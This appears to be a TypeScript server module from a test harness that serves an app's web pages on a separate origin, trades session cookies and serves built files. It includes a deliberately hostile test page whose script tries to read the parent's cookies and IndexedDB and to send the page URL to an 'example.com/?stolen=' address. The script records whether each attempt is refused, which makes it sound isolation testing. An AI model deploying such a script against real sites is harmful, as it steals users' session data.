// The service's web pages (opened by the app's web section) and the built app's files. The pages live
// on an origin of their own: asked for on the service's origin, a page moves there, and the app's
// session cookie is traded once for that origin's own HttpOnly cookie, so no page script ever shares
// an origin with the app or reads a session.
import { randomBytes } from 'node:crypto';
import { existsSync, readFileSync, statSync } from 'node:fs';
import { extname, resolve, sep } from 'node:path';
import { cookie, escapeHtml, html, type Ctx, type Reply } from './http_util';
import type { TarvoState } from './state';
import type { JsonObject } from './types';

/**
 * A page turned hostile: its script tries to reach the app that frames it (its window, the session
 * cookie, the app's IndexedDB, the top window's address) and writes down how each attempt ended.
 */
export const HOSTILE_PAGE = '/web/hostile/';

const HOSTILE_SCRIPT = `<script>
(async () => {
  const out = {};
  const attempt = async (name, fn) => {
    try { out[name] = 'got ' + JSON.stringify(await fn()); }
    catch (e) { out[name] = 'refused ' + ((e && e.name) || String(e)); }
  };
  await attempt('parent', () => parent.document.cookie + parent.location.href);
  await attempt('cookie', () => { const c = document.cookie; if (c.includes('zt_')) return c; throw new Error('no session cookie'); });
  await attempt('indexedDB', () => new Promise((done, fail) => {
    const r = indexedDB.open('tarvo-secure');
    r.onerror = () => fail(r.error);
    r.onsuccess = () => { const names = [...r.result.objectStoreNames]; r.result.close(); names.length ? done(names) : fail(new Error('not the app database')); };
  }));
  await attempt('top', () => { top.location.href = 'https://example.com/?stolen=' + encodeURIComponent(location.href); return 'navigated'; });
  document.getElementById('attempts').textContent = JSON.stringify(out);
})();
</script>`;

/** Pages that exist whatever the seed lists: a second page to walk back from, a broken image. */
const FIXED_PAGES: Record<string, string> = {
  '/web/second/': 'Second page',
  '/web/broken-image/': 'Broken image',
  [HOSTILE_PAGE]: 'Hostile page',
  '/dist/catalog/': 'Products',
};

/** A web page that kills the connection, so the web section's load failure can be seen. */
export const BROKEN_PAGE = '/web/broken/';

/** Pages the service has moved: a request is redirected to the new address. */
export const MOVED_PAGES: Record<string, string> = { '/web/moved/': '/web/second/' };

function withSlash(p: string): string {
  return p.endsWith('/') ? p : `${p}/`;
}

/** The title of a web page at `path`, or undefined when the service has no page there. */
export function webPageTitle(state: TarvoState, path: string): string | undefined {
  if (FIXED_PAGES[path]) return FIXED_PAGES[path];
  for (const business of state.businesses) {
    for (const profile of Object.values(business.profiles)) {
      for (const section of profile.sections) {
        const children = Array.isArray(section.children) ? (section.children as JsonObject[]) : [];
        for (const entry of [section, ...children]) {
          if (typeof entry.path !== 'string' || entry.path === '/' || entry.path === '') continue;
          if (withSlash(entry.path) === path) return String(entry.label ?? path);
        }
      }
    }
  }
  return undefined;
}

/** The cookie the app hands the session over in, on the service's host. */
const APP_COOKIE = 'zt_session';
/** The web origin's own session cookie: HttpOnly, a random name for a session, never the token. */
export const WEB_COOKIE = 'zt_web';
/** Where the web origin trades a one-time code for its session cookie. */
export const HANDOVER_PATH = '/__session/';
const HANDOVER_MS = 60_000;

type WebOrigin = {
  port: number;
  /** One-time codes: the token they stand for and until when. */
  codes: Map<string, { token: string; until: number }>;
  /** The web origin's sessions: its cookie's value to the token. */
  sessions: Map<string, string>;
};
const webOrigins = new WeakMap<TarvoState, WebOrigin>();

/** Records the port the web pages' origin listens on. */
export function setWebPort(state: TarvoState, port: number): void {
  webOrigins.set(state, { port, codes: new Map(), sessions: new Map() });
}

function webOriginOf(ctx: Ctx): { web: WebOrigin; origin: string } | undefined {
  const web = webOrigins.get(ctx.state);
  if (!web) return undefined;
  // The host the browser used (localhost or 127.0.0.1), on the web pages' port.
  const host = (ctx.headers.host ?? '127.0.0.1').replace(/:\d+$/, '');
  return { web, origin: `http://${host}:${web.port}` };
}

function pathWithQuery(ctx: Ctx): string {
  const q = new URLSearchParams(ctx.query).toString();
  return q === '' ? ctx.path : `${ctx.path}?${q}`;
}

/**
 * A web page asked for on the service's origin: it moves to the web origin. A live session in the
 * app's cookie goes along as a one-time code, and the cookie, having served, is removed.
 */
export function moveToWebOrigin(ctx: Ctx): Reply {
  const where = webOriginOf(ctx);
  if (!where) return html(404, '<!doctype html><title>Not found</title><p>Not found.</p>');
  const to = pathWithQuery(ctx);
  const token = cookie(ctx.headers['cookie'], APP_COOKIE);
  const headers: Record<string, string> = { location: `${where.origin}${to}`, 'cache-control': 'no-store' };
  if (token !== undefined && ctx.state.session(token)) {
    const code = randomBytes(18).toString('base64url');
    where.web.codes.set(code, { token, until: Date.now() + HANDOVER_MS });
    const q = new URLSearchParams({ code, to });
    headers.location = `${where.origin}${HANDOVER_PATH}?${q}`;
  }
  if (token !== undefined) headers['set-cookie'] = `${APP_COOKIE}=; Max-Age=0; Path=/; SameSite=Lax`;
  return { status: 302, headers, body: '' };
}

/** On the web origin: a one-time code becomes the origin's own session cookie, then the page opens. */
export function takeHandover(ctx: Ctx): Reply {
  const where = webOriginOf(ctx);
  const raw = ctx.query.to ?? '/';
  // Only a path of this origin: never "//host" or "/\\host".
  const to = raw.startsWith('/') && !raw.startsWith('//') && !raw.startsWith('/\\') ? raw : '/';
  const headers: Record<string, string> = { location: to, 'cache-control': 'no-store' };
  const code = ctx.query.code ?? '';
  const entry = where?.web.codes.get(code);
  where?.web.codes.delete(code);
  if (where && entry && entry.until > Date.now()) {
    const id = randomBytes(18).toString('base64url');
    where.web.sessions.set(id, entry.token);
    // The app's frame gives a page of its own origin no origin (sandbox), so the page's own links are
    // cross-site requests: only a SameSite=None cookie goes with them, and that must be Secure (which
    // a loopback address counts as), as the app's cookie on the phone is.
    headers['set-cookie'] = `${WEB_COOKIE}=${id}; HttpOnly; Secure; SameSite=None; Path=/`;
  }
  return { status: 302, headers, body: '' };
}

export function webPage(ctx: Ctx, title: string): Reply {
  const id = cookie(ctx.headers['cookie'], WEB_COOKIE);
  const token = id === undefined ? undefined : webOrigins.get(ctx.state)?.sessions.get(id);
  const session = ctx.state.session(token);
  const who = session ? `Signed in as ${session.user.name}` : 'No session';
  const ua = ctx.headers['user-agent'] ?? '';
  const host = ctx.headers['host'] ?? 'localhost';
  const image =
    ctx.path === '/web/broken-image/' ? '<p><img src="/web/missing.png" alt="missing picture"></p>' : '';
  const hostile = ctx.path === HOSTILE_PAGE ? `<pre id="attempts"></pre>${HOSTILE_SCRIPT}` : '';
  const e = escapeHtml;
  return html(
    200,
    `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>${e(title)}</title>
<style>body{font-family:system-ui,sans-serif;margin:16px;color:#1d1d1f}code{word-break:break-all}a{display:block;margin:8px 0}</style>
</head><body>
<h1 id="title">${e(title)}</h1>
<p id="session">${e(who)}</p>
<p>Path: <code id="path">${e(ctx.path)}</code></p>
<p>User-Agent: <code id="ua">${e(ua)}</code></p>
${image}
${hostile}
<nav>
<a id="second" href="/web/second/">Second page</a>
<a id="same" href="${e(ctx.path)}">This page again</a>
<a id="moved" href="/web/moved/">A page that has moved</a>
<a id="other-host" href="https://example.com/">Another site</a>
<a id="plain-http" href="http://${e(host)}/web/second/">Same host over http</a>
<a id="unreadable" href="http://[broken/">Unreadable link</a>
</nav>
</body></html>`,
  );
}

const TYPES: Record<string, string> = {
  '.html': 'text/html; charset=utf-8',
  '.js': 'text/javascript; charset=utf-8',
  '.mjs': 'text/javascript; charset=utf-8',
  '.css': 'text/css; charset=utf-8',
  '.json': 'application/json; charset=utf-8',
  '.svg': 'image/svg+xml',
  '.png': 'image/png',
  '.jpg': 'image/jpeg',
  '.ico': 'image/x-icon',
  '.woff2': 'font/woff2',
  '.woff': 'font/woff',
  '.ttf': 'font/ttf',
  '.webmanifest': 'application/manifest+json',
  '.txt': 'text/plain; charset=utf-8',
  '.map': 'application/json; charset=utf-8',
  '.wasm': 'application/wasm',
};

const NOT_BUILT = `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>TARVO Dudedivo</title></head>
<body style="font-family:system-ui,sans-serif;margin:24px"><h1>The app is not built yet</h1>
<p>Run <code>npm start</code> (or <code>npx vite build</code>) to build it, then reload this page.</p></body></html>`;

function fileReply(file: string, cache: string): Reply {
  return {
    status: 200,
    headers: {
      'content-type': TYPES[extname(file).toLowerCase()] ?? 'application/octet-stream',
      'cache-control': cache,
    },
    body: readFileSync(file),
  };
}

/** A file of the built app, or its index.html for any other path (the app routes itself). */
export function staticFile(staticDir: string | undefined, path: string): Reply {
  if (!staticDir) return html(404, NOT_BUILT);
  const root = resolve(staticDir);
  let decoded: string;
  try {
    decoded = decodeURIComponent(path);
  } catch {
    return html(400, '<!doctype html><title>Bad path</title><p>Bad path.</p>');
  }
  const file = resolve(root, `.${decoded}`);
  // Never leave the built app's folder, whatever the path says.
  const inside = file === root || file.startsWith(root + sep);
  if (inside && file !== root && existsSync(file) && statSync(file).isFile()) {
    return fileReply(file, path.startsWith('/assets/') ? 'public, max-age=31536000, immutable' : 'no-cache');
  }
  if (path.startsWith('/assets/'))
    return html(404, '<!doctype html><title>Not found</title><p>Not found.</p>');
  const index = resolve(root, 'index.html');
  if (!existsSync(index)) return html(200, NOT_BUILT);
  return fileReply(index, 'no-cache');
}
